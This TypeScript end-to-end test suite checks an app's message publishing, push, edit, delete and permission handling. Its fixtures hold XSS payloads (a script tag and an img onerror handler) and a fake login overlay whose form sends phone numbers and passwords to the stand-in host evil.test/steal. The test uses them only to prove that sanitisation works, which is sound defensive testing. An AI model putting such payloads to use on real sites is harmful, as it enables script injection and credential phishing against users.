// Dynamic-info messages as a manager meets them in the Android test build against the
// reference service: publishing a message with a picture, pushing it to everyone (the
// push lands in the service's outbox), editing it and deleting it. Markup in a title is
// shown as text and the message text loses its scripts. A user without the right is
// refused on the tab and by the service.
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import { pushOutbox } from '../server/db/messages.ts';
import { activePanel, launch, SERVICE_ORIGIN, type Launched } from './harness';
import { ACCOUNTS, startService, type RefService } from './service';
import { answerDialog, arrive, dialogSays, editRow, shot, signIn, toastGone, toastSays } from './journey';

/**
 * Both are set once in beforeAll and shared by the cases below. The page keeps its state from one
 * case to the next: publishing ends on the list, viewing ends on others, and editing starts there.
 * The cases of the first group therefore depend on their order.
 */
let svc: RefService;
let app: Launched;

/**
 * The script would set window.__t if the title were ever inserted as markup. Shown as text, the
 * whole string, tags included, comes back from textContent and can be compared as it stands.
 */
const TITLE = '<b>开盘</b>通知<script>window.__t=1</script>';
/**
 * The picture address is meant to fail, because a failed load is what fires onerror. A handler
 * that survived would leave window.__hacked behind.
 */
const TEXT = '<p>本周六<b>开盘</b></p><img src="nowhere.png" onerror="window.__hacked=1">';
const cardTitles = (page: Page) => page.locator('#msg_list_content .msg_title').allTextContents();
const rowValue = (page: Page, id: string) => page.locator(`#${id} strong`).textContent();

/**
 * Runs a step and returns once the service has answered the POST whose form field act has the
 * given value. The wait is registered before the step, so a fast answer cannot slip past.
 * finished() waits for the whole body, and the last 100 ms give the page time to act on it.
 */
async function replied(page: Page, act: string, step: () => Promise<unknown>): Promise<void> {
  const reply = page.waitForResponse((r) => r.request().method() === 'POST' && new URLSearchParams(r.request().postData() ?? '').get('act') === act);
  await step();
  await (await reply).finished();
  await page.waitForTimeout(100);
}

beforeAll(async () => {
  // Picture addresses under the address the page reaches the service by.
  svc = await startService({ publicUrl: SERVICE_ORIGIN });
  app = await launch({ serviceUrl: svc.url });
  await signIn(app.page, ACCOUNTS.admin);
});

afterAll(async () => {
  // Optional chaining because a start that failed in beforeAll leaves the variable undefined, and
  // the other one must still be closed.
  await app?.close();
  await svc?.close();
});

describe('messages', () => {
  it('the tab 动态 opens the list and stores the highest message id', async () => {
    const { page } = app;
    await replied(page, 'msg_list', () => page.locator('#narvar_bar2').tap());
    await arrive(page, 'msg_list');
    // The expected list comes from a sign-in of the test's own at the service, so the case holds
    // whatever messages the service starts with.
    const service = await svc.act('msg_list', await svc.signIn(ACCOUNTS.admin), [['type', '2']]);
    expect(await cardTitles(page)).toEqual(service.data.map((m: { title: string }) => m.title));
    // The ids are strings, so they are turned into numbers for the maximum. It goes back to a
    // string for the comparison because localStorage holds only text.
    const top = Math.max(...service.data.map((m: { id: string }) => Number(m.id)));
    expect(await page.evaluate(() => localStorage.getItem('news_id'))).toBe(String(top));
    await shot(page, 'msg_list');
  });

  it('publishes a message with a picture; its title shows as text', async () => {
    const { page } = app;
    await page.locator('#msg_list_right').tap();
    await arrive(page, 'msg_add');
    expect(await page.locator('#msg_add_h1').textContent()).toBe('动态信息发布');
    // The time row is already filled in when the form opens, before anything is typed.
    expect(await rowValue(page, 'msg_add_addtime')).toMatch(/^\d{4}-\d{2}-\d{2} \d{2}:\d{2}:\d{2}$/);
    // Nothing typed yet: the title is asked for first.
    await page.locator('#msg_add_right').tap();
    await dialogSays(page, '标题不能为空');
    await answerDialog(page, '知道了');
    await editRow(page, '#msg_add_title', TITLE);
    await editRow(page, '#msg_add_text', TEXT);
    await page.locator('#msg_more .jbs_span_add').tap();
    await page.waitForTimeout(400);
    await replied(page, 'base_64_img', () => page.locator('.p_photo_camera').tap());
    // While the thumbnail is missing, naturalWidth is undefined and undefined > 0 is false, so the
    // wait goes on. It ends only when the picture has been decoded.
    await page.waitForFunction(() => (document.querySelector('#msg_more .sub_imgss_jb') as HTMLImageElement | null)?.naturalWidth! > 0);
    await page.waitForTimeout(400);
    await shot(page, 'msg_add');
    // The tap submits the form, but the wait is for msg_list: the reloaded list is what the
    // following checks read.
    await replied(page, 'msg_list', () => page.locator('#msg_add_right').tap());
    await toastSays(page, '提交成功');
    await arrive(page, 'msg_list');
    // The new message must be at the head of the list. The next cases rely on this when they open
    // the first card.
    expect((await cardTitles(page))[0]).toBe(TITLE);
    expect(await page.evaluate(() => (window as any).__t)).toBeUndefined();
    await toastGone(page);
  });

  it('shows it on others with its picture and without scripts, then pushes it to all', async () => {
    const { page } = app;
    await page.locator('#msg_list_content .msg_card').first().tap();
    await arrive(page, 'others');
    expect(await page.locator('#others_h1').textContent()).toBe(TITLE);
    expect(await page.locator('#others_content b').first().textContent()).toBe('开盘');
    expect(await page.locator('#others_content .others_pic img').getAttribute('src')).toMatch(/\/uploads\/.+\.jpg$/);
    expect(await page.locator('#others_content [onerror]').count()).toBe(0);
    await page.waitForFunction(() => (document.querySelector('#others_content .others_pic img') as HTMLImageElement).naturalWidth > 0);
    // Time for the broken picture's error event to arrive. Checking __hacked straight away could
    // pass before a surviving handler had run.
    await page.waitForTimeout(300);
    expect(await page.evaluate(() => (window as any).__hacked)).toBeUndefined();
    expect(await page.locator('#msg_list_bottom a:visible').allTextContents()).toEqual(['编辑', '删除', '推送']);
    await shot(page, 'msg_view');
    // The id is taken from the app's own list, where entry 0 is the card just opened. It ties the
    // push records below to this message.
    const id = Number(await page.evaluate(() => (window as any).__app.array_defult.msg_list[0].id));
    await page.locator('#msg_list_bottom a', { hasText: '推送' }).tap();
    await dialogSays(page, '确定要发送吗?所有用户将可以收到!');
    await answerDialog(page, '确定');
    await toastSays(page, '发送成功');
    expect(await activePanel(page)).toBe('others');
    // Reads the service's database directly, so the push is proved by what was stored and not only
    // by the toast.
    const pushed = pushOutbox(svc.server.db).filter((p) => p.message_id === id);
    expect(pushed.length).toBeGreaterThan(0);
    await toastGone(page);
  });

  it('edits it: the form comes filled, the change is listed', async () => {
    const { page } = app;
    await page.locator('#msg_list_bottom a', { hasText: '编辑' }).tap();
    await arrive(page, 'msg_add');
    expect(await page.locator('#msg_add_h1').textContent()).toBe('动态信息编辑');
    expect(await rowValue(page, 'msg_add_title')).toBe(TITLE);
    // The picture saved with the message must come back into the form, otherwise saving the edit
    // could lose it.
    expect(await page.locator('#msg_more .sub_imgss_jb').count()).toBe(1);
    await editRow(page, '#msg_add_title', '开盘通知（更新）');
    await replied(page, 'msg_list', () => page.locator('#msg_add_right').tap());
    await toastSays(page, '提交成功');
    await arrive(page, 'msg_list');
    expect((await cardTitles(page))[0]).toBe('开盘通知（更新）');
    await toastGone(page);
  });

  it('deletes it after the question; the list comes back without it and the history is cleared', async () => {
    const { page } = app;
    // Taken while the list is showing. Deleting the first card must leave exactly the rest, in the
    // same order, which is before.slice(1).
    const before = await cardTitles(page);
    await page.locator('#msg_list_content .msg_card').first().tap();
    await arrive(page, 'others');
    await page.locator('#msg_list_bottom a', { hasText: '删除' }).tap();
    await dialogSays(page, '确定要删除吗?将不可恢复!');
    await answerDialog(page, '取消');
    // Tapping again right after 取消 also shows that the refusal left the message and its buttons in
    // place.
    await page.locator('#msg_list_bottom a', { hasText: '删除' }).tap();
    await dialogSays(page, '确定要删除吗?将不可恢复!');
    await replied(page, 'msg_list', () => answerDialog(page, '确定'));
    await toastSays(page, '删除成功');
    await arrive(page, 'msg_list');
    expect(await cardTitles(page)).toEqual(before.slice(1));
    // At most one entry may be left, so the panels passed through on the way to the deleted
    // message do not pile up behind the list.
    expect(await page.evaluate(() => (window as any).__app.nav.history.length)).toBeLessThanOrEqual(1);
    await toastGone(page);
  });
});

describe('a message text that poses as the app', () => {
  it('keeps its colours, alignment, table and link, but nothing that covers the app, takes input or restyles it', async () => {
    const { page } = app;
    // Mixes what must go with what must stay. The fixed full-screen layer, the form and the style
    // rule hiding .header imitate or cover the app; the centred red text, the table and the link
    // are ordinary content.
    const fake = '<div style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:99999;background:#fff;padding-top:80px">' +
      '<p style="text-align:center;color:#c00;font-size:20px">登录已过期，请重新登录</p>' +
      '<form action="http://evil.test/steal" method="post"><input name="tel" placeholder="手机号"><input type="password" placeholder="密码">' +
      '<button>登录</button></form></div><style>.header{display:none}</style>' +
      '<table border="1"><tr><th>户型</th><td>89㎡</td></tr></table><p><a href="https://service.test/app/">了解详情</a></p>';
    const s = await svc.signIn(ACCOUNTS.admin);
    // Posted straight to the service, so the text does not pass through the app's form first. The
    // empty id makes it a new message.
    const made = await svc.act('msg_add_sub', s, [['id', ''], ['title', '系统通知'], ['addtime', '2026-12-24 10:00:00'], ['content', fake], ['images', '']]);
    expect(made.errCode).toBe(0);
    // The message was made outside the app, so the list has to be loaded again before its card
    // exists.
    await replied(page, 'msg_list', () => page.evaluate(() => (window as any).__app.click_msg_list()));
    await arrive(page, 'msg_list');
    // Found by title and not by position, since its fixed addtime need not put it first.
    await page.locator('#msg_list_content .msg_card', { hasText: '系统通知' }).first().tap();
    await arrive(page, 'others');
    await page.waitForTimeout(300);
    await shot(page, 'msg_view_posing');
    expect(await page.locator('#others_content').locator('form, input, button, style').count()).toBe(0);
    // The header is the app's, on top and visible.
    expect(await page.evaluate(() => !!document.elementFromPoint(187, 20)?.closest('.header'))).toBe(true);
    // Also shows that the message's own rule .header{display:none} had no effect.
    expect(await page.locator('#others .header').isVisible()).toBe(true);
    const pos = await page.locator('#others_content .others_text > div').first().evaluate((e) => getComputedStyle(e).position);
    // The div itself is kept and only its positioning is lost: static is the default, so the box
    // flows with the text and covers nothing.
    expect(pos).toBe('static');
    const p = page.locator('#others_content p', { hasText: '登录已过期' });
    // Computed colours come back as rgb: in #c00 each digit is doubled, so cc is 204 and the
    // result is rgb(204, 0, 0).
    expect(await p.evaluate((e) => [getComputedStyle(e).textAlign, getComputedStyle(e).color])).toEqual(['center', 'rgb(204, 0, 0)']);
    expect(await page.locator('#others_content table td').textContent()).toBe('89㎡');
    // The link opens outside the app's page, which stays where it was.
    const popup = page.context().waitForEvent('page');
    // The wait for the new page was registered above, before this tap, so the page cannot open
    // unnoticed.
    await page.locator('#others_content a', { hasText: '了解详情' }).tap();
    const opened = await popup;
    expect(opened.url()).toBe('https://service.test/app/');
    await opened.close();
    expect(page.url()).toMatch(/\/sub\/index\.html/);
    expect(await activePanel(page)).toBe('others');
  });
});

describe('without the right', () => {
  it('the tab 动态 and 门店管理 answer "您无权查看"; the service refuses the actions too', async () => {
    // A second app instance, so this user's session does not mix with the administrator's page.
    // The finally block closes it even when an expectation fails.
    const ro = await launch({ serviceUrl: svc.url });
    try {
      await signIn(ro.page, ACCOUNTS.readonly);
      await ro.page.locator('#narvar_bar2').tap();
      await dialogSays(ro.page, '您无权查看');
      await ro.page.waitForTimeout(400);
      await shot(ro.page, 'no_right');
      await answerDialog(ro.page, '知道了');
      await ro.page.locator('.click_store_lists').tap();
      await dialogSays(ro.page, '您无权查看');
      await answerDialog(ro.page, '知道了');
      expect(await activePanel(ro.page)).toBe('index');
    } finally {
      await ro.close();
    }
    // The same right is checked without the app in between, so a refusal made only in the
    // interface would not pass.
    const s = await svc.signIn(ACCOUNTS.readonly);
    for (const [act, fields] of [
      ['msg_list', [['type', '2']]], ['msg_add_sub', [['id', ''], ['title', 't'], ['addtime', '2026-12-24 10:00:00'], ['content', ''], ['images', '']]],
      ['notice_msg_store', [['id', '1']]], ['notice_msg_del', [['id', '1']]],
      ['click_store_list', [['key', '']]], ['click_store_suc_list', [['id', '1'], ['type', '0']]],
    ] as Array<[string, Array<[string, string]>]>) {
      const r = await svc.act(act, s, fields);
      // The act is part of both arrays so that a failure in the loop names the action it came
      // from.
      expect([act, r.errCode, r.errText]).toEqual([act, 4, '您无权查看']);
    }
  });
});
